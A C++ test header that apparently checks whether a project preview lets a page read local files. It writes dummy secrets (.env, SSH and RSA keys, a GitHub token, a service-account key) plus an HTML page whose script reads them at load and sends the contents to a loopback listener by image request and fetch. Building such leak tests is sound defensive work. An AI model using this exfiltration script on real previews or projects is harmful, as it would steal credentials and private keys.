#pragma once

// A project whose page, the moment it opens, reads the project's secrets (a
// .env, an SSH key, a PKCS#12 store named as one, a cloud service account's
// key file named as plain JSON, direnv's and gh's files, a DER key, a key
// below notes) and an ordinary text file, by synchronous
// requests, a picture and a stylesheet, and sends whatever it got to a
// listener on loopback: by a picture and a fetch, as a page's script would.
// Everything is asked for before the page's load ends, so once it has loaded,
// whatever reached the listener has. The page turns red when it read any
// secret, green when it read none but the ordinary file.
#include "preview/PreviewTestProject.h"

#include <QByteArray>
#include <QString>
#include <QUrl>

namespace secretpage {

// In every secret, where the page would find it.
inline const QByteArray secret = "secret123";

inline const QList<std::pair<QString, QByteArray>> &secretFiles()
{
    static const QList<std::pair<QString, QByteArray>> files{
        {QStringLiteral(".env"), "API_KEY=" + secret + "\n"},
        {QStringLiteral("id_ed25519"), "-----BEGIN OPENSSH PRIVATE KEY-----\n" + secret + "\n-----END OPENSSH PRIVATE KEY-----\n"},
        {QStringLiteral("certs/site.p12"),
         QByteArray("\x30\x82\x0A\x1B\x02\x01\x03\x30\x82\x09\xE1\x06\x09\x2A\x86\x48\x86\xF7\x0D\x01\x07\x01", 22) + secret},
        {QStringLiteral("data/account.json"),
         "{\"type\": \"service_account\", \"private_key\": \"-----BEGIN PRIVATE KEY-----\\n" + secret + "\\n\"}\n"},
        // What people keep beside a site: direnv's exports, gh's token, a DER key, a key pasted below notes.
        {QStringLiteral(".envrc"), "export API_TOKEN=" + secret + "\n"},
        {QStringLiteral(".config/gh/hosts.yml"), "github.com:\n    oauth_token: " + secret + "\n"},
        {QStringLiteral("certs/server.der"),
         QByteArray("\x30\x2E\x02\x01\x00\x30\x05\x06\x03\x2B\x65\x70\x04\x22\x04\x20", 16) + secret + QByteArray(23, '\x07')},
        {QStringLiteral("notes/key.txt"),
         "The server's key:\n-----BEGIN RSA PRIVATE KEY-----\nMIIEowIBAAKCAQEA" + secret + "abcdef\n-----END RSA PRIVATE KEY-----\n"},
    };
    return files;
}

// The paths the page asks for, by themselves, as a script's object.
inline QString requestedPaths()
{
    QStringList entries;
    for (const auto &[path, bytes] : secretFiles())
        entries << QStringLiteral("'%1': '%1'").arg(path);
    entries << QStringLiteral("plain: 'data/plain.txt'");
    return u'{' + entries.join(QStringLiteral(", ")) + u'}';
}

inline QString page(const QUrl &listener)
{
    return QStringLiteral(R"(<!doctype html><html><head>
<link rel="stylesheet" href="id_ed25519">
<style>body { margin: 0; min-height: 600px; }</style>
</head><body>
<img id="picture" src=".env">
<script>
  var listener = '%1';
  var paths = %2;
  window.results = {};
  var leaked = false;
  for (var name in paths) {
    var got = '';
    var request = new XMLHttpRequest();
    try {
      request.open('GET', paths[name], false);
      request.send();
      got = request.status === 200 ? request.responseText : '';
      window.results[name] = request.status + ':' + got;
    } catch (e) {
      window.results[name] = 'refused';
    }
    if (!got)
      continue;
    if (name !== 'plain')
      leaked = true;
    var picture = document.createElement('img');
    picture.src = listener + 'picture?' + encodeURIComponent(got);
    document.body.appendChild(picture);
    fetch(listener + 'fetch', {method: 'POST', mode: 'no-cors', body: got}).catch(function () {});
  }
  document.body.style.background = leaked ? 'rgb(220, 30, 30)' : window.results.plain === '200:plain' ? 'rgb(30, 170, 60)' : 'rgb(40, 70, 210)';
</script>
</body></html>)")
        .arg(listener.toString(), requestedPaths());
}

// The project's files: the secrets, the ordinary file and the page (index.html).
inline QList<std::pair<QString, QByteArray>> projectFiles(const QUrl &listener)
{
    return secretFiles()
           + QList<std::pair<QString, QByteArray>>{{QStringLiteral("data/plain.txt"), "plain"},
                                                   {QStringLiteral("index.html"), page(listener).toUtf8()}};
}

inline void write(PreviewTestProject &project, const QUrl &listener)
{
    for (const auto &[path, bytes] : projectFiles(listener))
        project.add(path, bytes);
}

// Whether the page has read all it asks for and, its load ended, sent on what it got.
inline const QString loaded = QStringLiteral("document.readyState === 'complete' && window.results && "
                                             "Object.keys(window.results).length === %1")
                                  .arg(secretFiles().size() + 1);

} // namespace secretpage
